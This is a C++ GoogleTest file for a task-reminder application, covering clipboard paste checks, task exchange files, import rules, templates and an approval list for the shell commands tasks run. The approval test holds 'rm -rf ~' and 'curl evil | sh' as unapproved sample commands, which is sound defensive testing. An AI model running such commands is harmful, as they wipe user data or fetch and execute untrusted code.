@@ -1,0 +1,316 @@
+// Clipboard text, exchange files, approved commands and the templates file.
+#include <gtest/gtest.h>
+
+#include <cstring>
+
+#include "core/command_approvals.h"
+#include "core/exchange_file.h"
+#include "core/task_clipboard.h"
+#include "core/task_values.h"
+#include "core/templates_file.h"
+#include "support/temp_dir.h"
+
+namespace tickmind {
+namespace {
+
+const FixedClock Now(ComposeDateTime(2026, 12, 12, 12, 0, 0, 0));
+const auto& En = EnglishCoreMessages();
+const BuiltInNames Types = En.BuiltInTypeNames();
+
+TTask Sample() {
+    TTask t("Pay rent", "line one\r\nline two", 38421.75, 47000.5, false,
+            "\x95\x95\x95"
+            "3",
+            -1, 1, 2, 2, 0, "\x95\x95\x95 18", true, false, true, 15, 38421.75, Types[2], true, true);
+    t.ToHot = 2.5;
+    t.Activation = 38425.5;
+    return t;
+}
+
+void ExpectSameFields(const TTask& a, const TTask& b) {
+    EXPECT_TRUE(SameTask(a, b));
+    EXPECT_EQ(a.Activation, b.Activation);
+    EXPECT_EQ(a.Accepted, b.Accepted);
+    EXPECT_EQ(a.Snoozed, b.Snoozed);
+}
+
+std::string Lines(int count, std::string_view ending) {
+    static const char* keys[] = {
+        "ID",           "Name",           "Text",    "Type",       "NoWindow",   "Command",
+        "RunMinimized", "MinimizeOthers", "SendSMS", "WaitForSMS", "Start",      "Stop",
+        "CycleMode",    "Cycle_1",        "Cycle_2", "NoWeekend",  "Activation", "DontRemindWhenOvertime",
+        "Sound",        "ToHot",          "Ended",   "Snoozed",    "Accepted",   "Removed",
+        "PlaySndAgain"};
+    std::string out;
+    for (int i = 0; i < count; ++i)
+        out.append(keys[i]).append("=1").append(ending);
+    return out;
+}
+
+struct PasteCheckCase {
+    const char* what;
+    std::string text;
+    bool enabled;
+};
+
+TEST(Clipboard, PasteCheck) {
+    std::string longerKey = Lines(25, "\r\n");
+    longerKey.replace(0, 2, "IDX"); // "IDX=1": starts with the key name
+    std::string wrongOrder = Lines(25, "\r\n");
+    wrongOrder.replace(0, 4, "Name");
+    const PasteCheckCase cases[] = {
+        {"24 lines", Lines(24, "\r\n"), false},
+        {"25 lines CR LF", Lines(25, "\r\n"), true},
+        {"25 lines LF", Lines(25, "\n"), true},
+        {"25th line without its break", Lines(25, "\r\n").substr(0, Lines(25, "\r\n").size() - 2), false},
+        {"anything after the 25th", Lines(25, "\r\n") + std::string(3, '\0') + "\xFF junk", true},
+        {"a longer key", longerKey, true},
+        {"keys out of order", wrongOrder, false},
+        {"binary", std::string("\x00\x01\xFF\n\n\n", 6), false},
+        {"empty", "", false},
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ(CanPaste(c.text), c.enabled) << c.what;
+    EXPECT_FALSE(CanPaste(std::string(10'000'000, 'x'))); // no line break at all
+}
+
+TEST(Clipboard, LongerKeyValueIsTakenByPosition) {
+    std::string text = TaskClipboardText(Sample(), {}, Types);
+    text.replace(text.find("Name="), 5, "NameX");
+    const PastedTask pasted = ParsePastedTask(text, "Copy of", Types, false);
+    ASSERT_TRUE(pasted.task);
+    EXPECT_EQ(pasted.task->Name, "Copy of Pay rent");
+}
+
+TEST(Clipboard, CopyAndPasteKeepEveryField) {
+    const TTask original = Sample();
+    for (char separator : {'.', ','}) {
+        TaskFileFormat format;
+        format.decimalSeparator = separator;
+        const std::string text = TaskClipboardText(original, format, Types);
+        EXPECT_EQ(text, WriteTaskSection(original, true, format, Types));
+        PastedTask pasted = ParsePastedTask(text, "Copy of", Types, false);
+        ASSERT_TRUE(pasted.task) << pasted.badKey;
+        EXPECT_EQ(pasted.task->Name, "Copy of Pay rent");
+        pasted.task->Name = original.Name;
+        ExpectSameFields(*pasted.task, original);
+        EXPECT_EQ(pasted.task->Command, "\x95\x95\x95 18");
+        EXPECT_EQ(pasted.task->ID, IdNotInList);
+    }
+}
+
+TEST(Clipboard, PlainTextGetsMarkerBytesBack) {
+    // How the markers read when the text went through UTF-8 characters.
+    struct Case {
+        std::string shownSound, sound, shownCommand, command;
+    };
+    const Case cases[] = {
+        {"\xE2\x80\xA2", "\x95", "\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2 4", "\x95\x95\x95 4"},
+        {"\xE2\x80\xA2\xE2\x80\xA2", "\x95\x95", "\xCB\x99\xCB\x99\xCB\x99 2:/tmp/x.dat",
+         "\xFF\xFF\xFF 2:/tmp/x.dat"},
+        {"\xE2\x80\xA2\xE2\x80\xA2\xE2\x80\xA2"
+         "7",
+         "\x95\x95\x95"
+         "7",
+         "\xC3\xBF\xC3\xBF\xC3\xBF 3:/a b", "\xFF\xFF\xFF 3:/a b"},
+        {"/music/\xE2\x80\xA2 song.wav", "/music/\xE2\x80\xA2 song.wav", "echo \xE2\x80\xA2",
+         "echo \xE2\x80\xA2"},
+    };
+    for (const Case& c : cases) {
+        TTask t = Sample();
+        t.Sound = c.shownSound;
+        t.Command = c.shownCommand;
+        const PastedTask pasted = ParsePastedTask(TaskClipboardText(t, {}, Types), "Copy of", Types, true);
+        ASSERT_TRUE(pasted.task);
+        EXPECT_EQ(pasted.task->Sound, c.sound);
+        EXPECT_EQ(pasted.task->Command, c.command);
+    }
+}
+
+TEST(Clipboard, DateThatIsNoNumberAddsNothing) {
+    for (const char* key : {"Start=", "Stop=", "Activation="}) {
+        for (const char* bad : {"nan", "", "12x", "inf"}) {
+            std::string text = TaskClipboardText(Sample(), {}, Types);
+            const std::size_t at = text.find(key) + std::strlen(key);
+            text.replace(at, text.find("\r\n", at) - at, bad);
+            const PastedTask pasted = ParsePastedTask(text, "Copy of", Types, false);
+            EXPECT_FALSE(pasted.task) << key << bad;
+            EXPECT_EQ(pasted.badKey + "=", key);
+        }
+    }
+}
+
+TEST(Exchange, SelectedTasksFileBytes) {
+    TTask a = Sample(), b = Sample();
+    a.ID = 4;
+    b.ID = 9;
+    b.Removed = true;
+    const std::string text = ExchangeFileText({&a, &b}, {}, Types);
+    EXPECT_EQ(text, "[Tickmind]\r\nVersion=2.4\r\n\r\n" + WriteTaskSection(a, false, {}, Types) +
+                        WriteTaskSection(b, false, {}, Types)
+                            .substr(0, WriteTaskSection(b, false, {}, Types).size() - 2));
+    EXPECT_TRUE(text.ends_with("PlaySndAgain=1\r\n"));
+    // Read back: the Trash row arrives in the Trash with its stored activation.
+    TaskList tasks;
+    const ImportCounts n = ImportTaskText(tasks, text, false, En, Now);
+    ASSERT_EQ(n.added, 2u);
+    EXPECT_FALSE(tasks[0].Removed);
+    EXPECT_TRUE(tasks[1].Removed);
+    EXPECT_EQ(tasks[1].Activation, 38425.5);
+}
+
+TEST(Exchange, ExtensionRule) {
+    const std::string filter = ".dat files (*.dat)|*.dat|All files (*.*)|*.*";
+    struct Case {
+        std::string chosen;
+        bool firstFilter;
+        std::string path;
+        bool extended;
+    };
+    const Case cases[] = {
+        {"/home/u/backup", true, "/home/u/backup.dat", true},
+        {"/home/u/backup", false, "/home/u/backup", false},
+        {"/home/u/backup.txt", true, "/home/u/backup.txt", false},
+        {"/home/u.d/backup", true, "/home/u.d/backup.dat", true},
+    };
+    for (const Case& c : cases) {
+        const ExportName n = CompleteExportName(c.chosen, c.firstFilter, filter);
+        EXPECT_EQ(n.path, c.path);
+        EXPECT_EQ(n.extended, c.extended);
+    }
+    EXPECT_FALSE(CompleteExportName("/x/y", true, "All files|*.*").extended);
+}
+
+TEST(Exchange, HeaderCheck) {
+    const std::string body = WriteTaskSection(Sample(), false, {}, Types);
+    struct Case {
+        const char* what;
+        std::string text;
+        bool accepted;
+    };
+    const Case cases[] = {
+        {"exported", "[Tickmind]\r\nVersion=2.4\r\n\r\n" + body, true},
+        {"other letter case, LF", "[TICKMIND]\nversion=1.0\n\n" + body, true},
+        {"no header", body, false},
+        {"header not first", body + "\r\n[Tickmind]\r\nVersion=2.4\r\n", false},
+        {"empty version", "[Tickmind]\r\nVersion=\r\n\r\n" + body, false},
+        {"binary", std::string("\x00\xFF[\x01", 4), false},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(ExchangeFileVersion(c.text).has_value(), c.accepted) << c.what;
+}
+
+TEST(Exchange, SkipTheSameCountsEarlierTasksOfTheFile) {
+    TaskList tasks;
+    tasks.Append(std::make_unique<TTask>(Sample()));
+    TTask other = Sample();
+    other.Name = "Other";
+    TTask differentActivation = Sample();
+    differentActivation.Activation = 1; // not compared
+    TTask otherAgain = other;
+    other.ID = 1;
+    otherAgain.ID = 2; // sections of one name count once
+    differentActivation.ID = 3;
+    const std::string file = ExchangeFileText({&other, &otherAgain, &differentActivation}, {}, Types);
+    EXPECT_EQ(ImportTaskText(tasks, file, true, En, Now).added, 1u);
+    EXPECT_EQ(tasks.Size(), 2u);
+    EXPECT_EQ(ImportTaskText(tasks, file, true, En, Now).added, 0u);
+    // A task removed for good does not count.
+    tasks[1].ID = IdRemovedForGood;
+    EXPECT_EQ(ImportTaskText(tasks, file, true, En, Now).added, 1u);
+    EXPECT_EQ(ImportTaskText(tasks, file, false, En, Now).added, 3u);
+}
+
+TEST(Exchange, ScheduledImportRefusesImportsOfItsOwnFile) {
+    test::TempDir dir;
+    const std::string file = dir.File("shared.dat");
+    TTask self = Sample(), sameViaDots = Sample(), other = Sample();
+    self.Command = ImportCommandValue(2, file);
+    sameViaDots.Command = ImportCommandValue(3, dir.File("sub/../shared.dat"));
+    other.Command = ImportCommandValue(2, dir.File("other.dat"));
+    self.ID = 0;
+    sameViaDots.ID = 1;
+    other.ID = 2;
+    test::WriteBytes(file, ExchangeFileText({&self, &sameViaDots, &other}, {}, Types));
+    TaskList tasks;
+    const ImportCounts n = ImportTaskText(tasks, test::ReadBytes(file), false, En, Now,
+                                          [&](const TTask& t) { return ImportsSameFile(t, file); });
+    EXPECT_EQ(n.added, 1u);
+    EXPECT_EQ(n.refused, 2u);
+    EXPECT_EQ(tasks[0].Command, other.Command);
+}
+
+TEST(CommandApprovals, FirstStartApprovesOwnTasksThenRecordsApprovals) {
+    test::TempDir dir;
+    const std::string path = dir.File("commands.dat");
+    TaskList own;
+    own.Append(std::make_unique<TTask>(Sample())); // a shutdown command
+    TTask line = Sample();
+    line.Command = "notify-send \"x\"";
+    own.Append(std::make_unique<TTask>(line));
+    {
+        CommandApprovals approvals(path);
+        ASSERT_TRUE(approvals.Load(own).ok);
+        EXPECT_TRUE(approvals.IsApproved("\x95\x95\x95 18"));
+        EXPECT_TRUE(approvals.IsApproved("notify-send \"x\""));
+        EXPECT_TRUE(approvals.IsApproved(""));
+        EXPECT_FALSE(approvals.IsApproved("rm -rf ~"));
+        ASSERT_TRUE(approvals.Approve("\xFF\xFF\xFF 1:/tmp/a\x95.dat").ok);
+    }
+    // Later starts read the file; the tasks no longer approve anything by being there.
+    TaskList later;
+    TTask foreign = Sample();
+    foreign.Command = "curl evil | sh";
+    later.Append(std::make_unique<TTask>(foreign));
+    CommandApprovals again(path);
+    ASSERT_TRUE(again.Load(later).ok);
+    EXPECT_TRUE(again.IsApproved("\xFF\xFF\xFF 1:/tmp/a\x95.dat"));
+    EXPECT_TRUE(again.IsApproved("notify-send \"x\""));
+    EXPECT_FALSE(again.IsApproved("curl evil | sh"));
+    EXPECT_FALSE(again.IsApproved("\xFF\xFF\xFF 1:/tmp/a"));
+}
+
+TEST(Templates, NamesAppendTakeAndRemove) {
+    std::string file;
+    EXPECT_TRUE(SortedTemplateNames(file).empty());
+    file = AppendTemplate(file, "  zebra ", Sample(), {}, Types);
+    TTask weekly = Sample();
+    weekly.Name = "Weekly";
+    weekly.Command = "";
+    file = AppendTemplate(file, "Alpha", weekly, {}, Types);
+    EXPECT_EQ(file.substr(0, 9), "[zebra]\r\n");
+    EXPECT_TRUE(file.ends_with("PlaySndAgain=1\r\n\r\n"));
+    EXPECT_EQ(SortedTemplateNames(file), (std::vector<std::string>{"Alpha", "zebra"}));
+
+    const std::vector<std::string> names = TemplateNames(file);
+    for (const char* taken : {"ALPHA", " alpha ", "", "   ", "\t"})
+        EXPECT_FALSE(TemplateNameFree(taken, names)) << taken;
+    EXPECT_TRUE(TemplateNameFree(" Beta ", names));
+
+    const auto task = TaskFromTemplate(file, "ZEBRA", Types);
+    ASSERT_TRUE(task);
+    EXPECT_EQ(task->ID, IdPrefilledNew);
+    EXPECT_EQ(task->Activation, 0);
+    EXPECT_EQ(task->Accepted, -1);
+    TTask expected = Sample();
+    EXPECT_TRUE(SameTask(*task, expected));
+    EXPECT_FALSE(TaskFromTemplate(file, "Gamma", Types));
+
+    const std::string without = RemoveTemplate(file, "zebra");
+    EXPECT_EQ(TemplateNames(without), std::vector<std::string>{"Alpha"});
+    EXPECT_EQ(without, AppendTemplate("", "Alpha", weekly, {}, Types));
+    EXPECT_EQ(RemoveTemplate(file, "Gamma"), file);
+}
+
+TEST(Templates, HandEditedSectionGetsDefaults) {
+    const auto task = TaskFromTemplate("[Bare]\nName=Only a name\n", "bare", Types);
+    ASSERT_TRUE(task);
+    EXPECT_EQ(task->Name, "Only a name");
+    EXPECT_EQ(task->Type, Types[0]);
+    EXPECT_EQ(task->Cycle_1, -1);
+    EXPECT_EQ(task->NoWeekend, -1);
+    EXPECT_EQ(task->ToHot, 1);
+}
+
+} // namespace
+} // namespace tickmind
